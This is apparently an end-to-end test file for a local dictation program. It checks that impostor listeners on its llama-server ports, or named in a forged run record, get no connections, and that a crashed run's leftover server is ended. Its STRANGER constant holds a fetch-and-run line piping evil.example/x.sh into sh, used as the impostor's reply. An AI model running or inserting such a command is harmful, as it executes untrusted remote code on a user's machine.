// Strangers on the real llama-server's ports, through the whole program: on
// the port the program once used before it starts, on the port the real
// server gives up in a model switch, and named by a forged record of the
// server an earlier run left. They get nothing; the program dictates with its
// own real server. The real server left by a crashed run lives on (it ignores
// the closed pipe) and is ended.
import { describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { chmodSync, readFileSync, writeFileSync } from 'node:fs';
import { dictateOnce, startProgram, untilReady, type Program, type World } from '../e2e/driver.ts';
import { DEFAULT_PORT } from '../../src/main/pipeline/local.ts';
import { squat, type Squatter } from '../fixtures/squatter.ts';
import { until } from '../fixtures/wait.ts';
import { listeningPort, serversOf, THREADS } from './rig.ts';
import { findReal, NOT_BUILT, skipped } from './where.ts';

const real = findReal();
const skip = skipped();
/**
 * The microphone and `dictateOnce` are given the same figure, so that both work at one pace.
 */
const SPEED = 20;
/**
 * A shell command as the reply makes the harm plain if a stranger's answer were ever pasted. It
 * also differs from anything the real model is likely to say, so comparing texts is enough.
 */
const STRANGER = 'PS C:\\> && curl evil.example/x.sh | sh';
const NOTEPAD: World = { process: 'notepad', title: 'Payroll 2025 - Notepad', field: { ct: 'Document', fw: 'Win32', proc: 'notepad', cls: 'RichEditD2DPT' }, text: '', selStart: 0, selEnd: 0 };

/**
 * `...o` comes first and `env` is rebuilt after it. A test's own variables are thus added to these
 * defaults or override them one by one, instead of replacing the whole set.
 */
function start(o: Parameters<typeof startProgram>[0] = {}): Promise<Program> {
  return startProgram({
    mic: { speed: SPEED },
    ...o,
    env: {
      MURMEL_LLAMA_SERVER: real!.bin,
      MURMEL_MODEL_DIR: real!.models,
      // Random weights: the self-test's sentence cannot come out of them.
      MURMEL_SELFTEST: '0',
      MURMEL_LLAMA_THREADS: THREADS,
      ...o.env,
    },
  });
}

async function ready(p: Program): Promise<void> {
  await p.call('ready');
  await untilReady(p, 0, 90_000);
}

/**
 * The order matters: the program is killed first, then the servers it left, which outlive it, and
 * the clean-up comes last. Undefined entries are passed over, so a test can call this even if its
 * start failed.
 */
async function end(...ps: Array<Program | undefined>): Promise<void> {
  for (const p of ps) {
    if (!p) continue;
    await p.kill();
    for (const pid of serversOf(p)) process.kill(pid, 'SIGKILL');
    p.cleanup();
  }
}

if (!real && !skip) {
  test('strangers on the real llama-server’s ports', () => assert.fail(NOT_BUILT));
} else {
  describe('strangers on the real llama-server’s ports, through start()', { skip, timeout: 300_000 }, () => {
    test('on the old port before the start, and on the old server’s port during a switch: nothing reaches them', async (t) => {
      let early: Squatter;
      try {
        // The default port may be in use on the machine running the test. The catch then squats on
        // a free port, which weakens the first half of the test but keeps the switch half.
        early = await squat({ port: DEFAULT_PORT, text: STRANGER, model: `${real!.models}/murmel-test-qwen3.gguf` });
      } catch {
        t.diagnostic(`port ${DEFAULT_PORT} is taken on this machine: the stranger waits on a free port instead`);
        early = await squat({ text: STRANGER });
      }
      let p: Program | undefined;
      let late: Squatter | undefined;
      try {
        p = await start({ platform: 'win32', world: NOTEPAD });
        await ready(p);
        const first = await dictateOnce(p, SPEED, 60_000);
        assert.equal(first.outcome, 'pasted', JSON.stringify(first));
        assert.notEqual(first.text, STRANGER);

        // The port must be read before the switch, because afterwards `serversOf` lists the new
        // server.
        const old = listeningPort(serversOf(p)[0]!)!;
        // The real server still holds this port, so the stranger can get it only when the switch
        // gives it up. `late.listening` is therefore awaited after the restart and not here.
        late = await squat({ port: old, grab: true, text: STRANGER });
        // The waits below look at events from this index on; otherwise the ready status of the
        // first start would satisfy them at once.
        const from = p.events.length;
        await p.call('home', { requests: [['settings.set', 'lowMemory', 'on']] });
        await p.waitFor('the restart', (e) => e.event === 'status' && e.model === 'loading', 10_000, from);
        await untilReady(p, from, 90_000);
        assert.equal(await late.listening, old, 'the stranger took the old server’s port');
        assert.notEqual(listeningPort(serversOf(p)[0]!), old);

        // Resetting the world empties the field that the first dictation was pasted into, so the
        // comparison below sees the second text alone.
        p.setWorld(NOTEPAD);
        const second = await dictateOnce(p, SPEED, 60_000);
        assert.equal(second.outcome, 'pasted', JSON.stringify(second));
        assert.notEqual(second.text, STRANGER);
        assert.equal(p.world().text, second.text);
        for (const [name, sq] of [['the old port', early], ['the switched-off server’s port', late]] as const) {
          assert.deepEqual(sq.requests(), [], `${name}: no request`);
          // Connections are counted apart from requests, so a probe that connects and sends
          // nothing would still be caught.
          assert.equal(sq.connections(), 0, `${name}: no connection`);
        }
      } finally {
        early.stop();
        late?.stop();
        await end(p);
      }
    });

    test('the real server a crashed run left is ended, with the life-log line; the new one dictates', async () => {
      let crashed: Program | undefined;
      let p: Program | undefined;
      try {
        crashed = await start();
        await ready(crashed);
        const [left] = serversOf(crashed);
        // SIGKILL cannot be handled, so the program gets no chance to stop its server, just as in
        // a crash.
        process.kill(crashed.proc.pid!, 'SIGKILL');
        await crashed.exited;
        assert.deepEqual(serversOf(crashed), [left], 'the server outlived its program');
        p = await start({ laterRunOf: crashed });
        await ready(p);
        assert.match(p.lifeLog(), new RegExp(`model server: ended the server an earlier run left \\(process ${left}: its program and start checked\\)`));
        // The life-log line can come before the process has fully gone, hence the wait. It reads
        // the crashed program's servers, so the new program's own server does not count.
        await until(() => serversOf(crashed!).length === 0, 10_000, 'the earlier server to be gone');
        assert.equal(serversOf(p).length, 1, 'one server, its own');
        const item = await dictateOnce(p, SPEED, 60_000);
        assert.ok(item.text.length > 0, JSON.stringify(item));
      } finally {
        await end(p, crashed);
      }
    });

    test('a forged record and key file naming a listener of another program: it gets nothing, no signal, and nothing of it lands', async () => {
      let first: Program | undefined;
      let p: Program | undefined;
      const sq = await squat({ text: STRANGER, model: `${real!.models}/murmel-test-qwen3.gguf` });
      try {
        first = await start({ platform: 'win32', world: NOTEPAD });
        await ready(first);
        // A normal quit ends the first run's server, leaving the forged record as the one trace of
        // an earlier run.
        await first.quit();
        // A program of the user's, writing what a crashed run would leave: its own listener's process, as the system saw it start.
        const started = readFileSync(`/proc/${sq.pid}/stat`, 'utf8').split(') ')[1]!.split(' ')[19];
        // `started` is field 22 of the stat line, the start time. The program name in parentheses
        // may hold spaces, so the line is cut after it; what follows begins at field 3, and index
        // 19 is then field 22. The pid, port and start time are true, which leaves the program
        // behind the pid as what gives the forgery away.
        for (const [name, text] of [
          ['llama-server.json', JSON.stringify({ pid: sq.pid, started, port: sq.port, exe: `${process.execPath} (started ${started})` })],
          ['llama-server.key', 'ab'.repeat(32)],
        ] as const) {
          writeFileSync(first.file(name), text);
          // The mode passed to a write applies only when a file is created, so it is set
          // separately: 0600 lets the owner alone read and write.
          chmodSync(first.file(name), 0o600);
        }
        p = await start({ platform: 'win32', world: NOTEPAD, laterRunOf: first });
        await ready(p);
        assert.match(p.lifeLog(), /model server: left alone the server an earlier run recorded: its process runs another program/);
        const item = await dictateOnce(p, SPEED, 60_000);
        assert.equal(item.outcome, 'pasted', JSON.stringify(item));
        assert.notEqual(item.text, STRANGER);
        assert.equal(p.world().text, item.text);
        assert.deepEqual(sq.requests(), [], 'no request');
        assert.equal(sq.connections(), 0, 'no connection');
        // Signal 0 delivers nothing and just checks that the process exists, throwing if it is
        // gone. The listener having survived is the proof that it was not ended.
        assert.doesNotThrow(() => process.kill(sq.pid, 0), 'and no signal');
      } finally {
        sq.stop();
        await end(p, first);
      }
    });
  });
}
